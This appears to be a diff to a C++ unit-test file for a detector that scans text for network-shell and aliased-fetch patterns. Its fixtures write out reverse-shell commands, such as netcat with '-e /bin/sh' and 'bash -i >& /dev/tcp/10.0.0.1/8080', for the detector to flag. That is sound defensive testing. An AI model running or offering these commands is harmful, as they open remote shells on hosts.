@@ -3,11 +3,14 @@
 #include <gtest/gtest.h>
 #include <re2/re2.h>
 
+#include <functional>
 #include <random>
 #include <string>
 #include <vector>
 
+#include "inv/detect/aliascall.h"
 #include "inv/detect/assembled.h"
+#include "inv/detect/bytesearch.h"
 #include "inv/detect/gaps_rules.h"
 #include "inv/detect/trustanchor.h"
 
@@ -184,6 +187,136 @@ TEST(TextGateScope, LocalConstQuickTestHoldsWhereThePatternMatches) {
   }
   EXPECT_GT(matched, 1000);
   EXPECT_GT(ruledOut, 1000);
+}
+
+TEST(TopAlternatives, SplitsAtTheTopLevelOnly) {
+  using V = std::vector<std::string_view>;
+  const struct Row {
+    const char* pattern;
+    V alternatives;
+  } rows[] = {
+      {"abc", {"abc"}},
+      {"a|b|", {"a", "b", ""}},
+      {"(?:a|b)c|d", {"(?:a|b)c", "d"}},
+      {R"(a\|b|[|(]x|[]|]|[^]|]|[[:alpha:]|]y)", {R"(a\|b)", "[|(]x", "[]|]", "[^]|]", "[[:alpha:]|]y"}},
+      {R"((?:(?i)ab)|(?i:c)|d)", {"(?:(?i)ab)", "(?i:c)", "d"}},
+      {R"(x[\]|]|y)", {R"(x[\]|])", "y"}},
+      // A flag set at the top level reaches the alternatives after it.
+      {"(?i)a|b", {}},
+      {"a|(?s-m)b", {}},
+      {R"(\Qa|b\E)", {}},
+      {"(a|b", {}},
+  };
+  for (const auto& r : rows) EXPECT_EQ(TopAlternatives(r.pattern), r.alternatives) << r.pattern;
+}
+
+// Random texts drawn from fragments (whole and broken words, word edges,
+// blanks, stops): the quick test or stand-in must hold on every text where
+// RE2 finds the part it answers for. Texts run past 64 bytes, so a word
+// stands anywhere in a vector step and across two.
+void sweepFragments(const re2::RE2& re, const std::vector<std::string>& fragments, uint32_t seed,
+                    const std::function<bool(const std::string&)>& may) {
+  std::mt19937 rng(seed);
+  int matched = 0, ruledOut = 0;
+  for (int n = 0; n < 100000; ++n) {
+    std::string t(rng() % 40, rng() % 2 ? 'x' : ' ');
+    for (int k = 1 + static_cast<int>(rng() % 12); k > 0; --k) t += fragments[rng() % fragments.size()];
+    const bool m = may(t);
+    if (re2::RE2::PartialMatch(t, re)) {
+      ++matched;
+      ASSERT_TRUE(m) << t;
+    }
+    if (!m) ++ruledOut;
+  }
+  EXPECT_GT(matched, 1000);
+  EXPECT_GT(ruledOut, 1000);
+}
+
+// The network-shell pattern's netcat alternatives are looked for apart, behind
+// a quick test, with and without the vector path.
+TEST(TextGateScope, NetcatQuickTestHoldsWhereItsAlternativesMatch) {
+  std::string pattern, held, rest;
+  for (const auto& p : textgate_testing::ChainPatterns())
+    if (gaps_detail::NetcatSplit(p, &held, &rest)) {
+      pattern = p;
+      break;
+    }
+  // A changed pattern goes back to the shared pass (and this test asks for
+  // a new look).
+  ASSERT_FALSE(pattern.empty());
+  re2::RE2::Options o;
+  o.set_encoding(re2::RE2::Options::EncodingLatin1);
+  const re2::RE2 re(held, o), whole(pattern, o), others(rest, o);
+  ASSERT_TRUE(re.ok() && whole.ok() && others.ok());
+
+  struct Row {
+    const char* text;
+    bool may;
+  } rows[] = {
+      {"nc -e /bin/sh 10.0.0.1 4444", true},   {"x;ncat 10.0.0.1 4444\n-e cmd.exe", true},
+      {"(netcat -lvp 1 -c bash)", true},       {"nc.traditional 10.0.0.1 1\t-e sh", true},
+      {"nc -E", false},                        {"sync -e /bin/sh", false},
+      {"nc 10.0.0.1 | -e sh", false},          {"ncat; -e sh", false},
+      {"ncats -e sh", false},                  {"_nc -e sh", false},
+      {"netcat2 -e sh", false},                {"nc -", false},
+  };
+  for (bool vector : {true, false}) {
+    bytesearch_testing::SetNoVector(!vector);
+    for (const auto& r : rows) {
+      // Padded, so that the vector path reads the word too.
+      for (const std::string& pad : {std::string(), std::string(37, ' '), std::string(70, '.')}) {
+        const std::string t = pad + r.text + pad;
+        EXPECT_EQ(gaps_detail::NetcatMayHold(t), r.may) << t;
+        if (re2::RE2::PartialMatch(t, re)) {
+          EXPECT_TRUE(r.may) << t;
+        }
+      }
+    }
+    const std::vector<std::string> fragments = {
+        "nc ",   "ncat",  " netcat", "nc.openbsd", " 10.0.0.1 4444", " -e ", " -c",       "\n-e",  " -lvpe ", "/bin/sh",
+        "sh",    "bash",  "cmd.exe", "PowerShell", "|",              ";",    " ",         "x",      "_",       "'",
+        "sync ", " -E ",  "n",       "et",         "cat",            "\t-",  "/usr/bin/", "zsh\n", "-"};
+    sweepFragments(re, fragments, vector ? 19 : 91, [](const std::string& t) { return gaps_detail::NetcatMayHold(t); });
+  }
+  bytesearch_testing::SetNoVector(false);
+
+  // Through the gate: the pattern is found by either part, and prose with
+  // the word but no option after it is ruled out.
+  const int at = ChainGateIndex(GateGroup::SourceRules, pattern);
+  ASSERT_GE(at, 0);
+  for (const char* path : {"a.c", "notes.txt", "a.py", "a.js"}) {
+    for (const char* hit : {"rm /tmp/f; nc 10.0.0.1 4444 -e /bin/bash", "bash -i >& /dev/tcp/10.0.0.1/8080 0>&1"}) {
+      ASSERT_TRUE(re2::RE2::PartialMatch(hit, whole)) << hit;
+      EXPECT_TRUE(TextGateScope(hit, path).May(at)) << path << ": " << hit;
+    }
+    EXPECT_FALSE(TextGateScope("Use nc or ncat to test the port; see the manual.", path).May(at)) << path;
+  }
+}
+
+// The alias-call pattern is looked for through its stand-in in the shared
+// pass: the stand-in must match wherever RE2 finds the pattern.
+TEST(TextGateScope, AliasCallStandInMatchesWhereThePatternDoes) {
+  const std::string pattern = aliasCallPattern(), standIn = aliasCallStandIn();
+  ASSERT_FALSE(standIn.empty());
+  re2::RE2::Options o;
+  o.set_encoding(re2::RE2::Options::EncodingLatin1);
+  const re2::RE2 re(pattern, o), cheap(standIn, o);
+  ASSERT_TRUE(re.ok() && cheap.ok());
+  const std::vector<std::string> fragments = {
+      "const f = ", "let $x=",  "var _9 =\n", "const",  "let 9 = ", "vars = ", "y = ",    "window.", "globalThis.",
+      "fetch",      "fetch;",   "fetch\n",    ".bind(", "axios",    "got",     "needle",  "superagent", " . ",
+      ".get",       ".post\n",  ".request,",  ";",      "\n",       ",",       " ",       "x",        "="};
+  sweepFragments(re, fragments, 29, [&](const std::string& t) { return re2::RE2::PartialMatch(t, cheap); });
+
+  const int at = ChainGateIndex(GateGroup::AliasCall, pattern);
+  ASSERT_GE(at, 0);
+  for (const char* path : {"a.js", "notes.txt"}) {
+    EXPECT_TRUE(TextGateScope("const f = fetch;\nf(url)", path).May(at)) << path;
+    EXPECT_TRUE(TextGateScope("let g = got.get\n", path).May(at)) << path;
+    // Found by the stand-in, ruled out by the pattern itself.
+    EXPECT_FALSE(TextGateScope("return fetch;\n", path).May(at)) << path;
+    EXPECT_FALSE(TextGateScope("let it be; var x = 1; const y = 2;\n", path).May(at)) << path;
+  }
 }
 
 // The rules give the same answers with the gate as without it, also where a
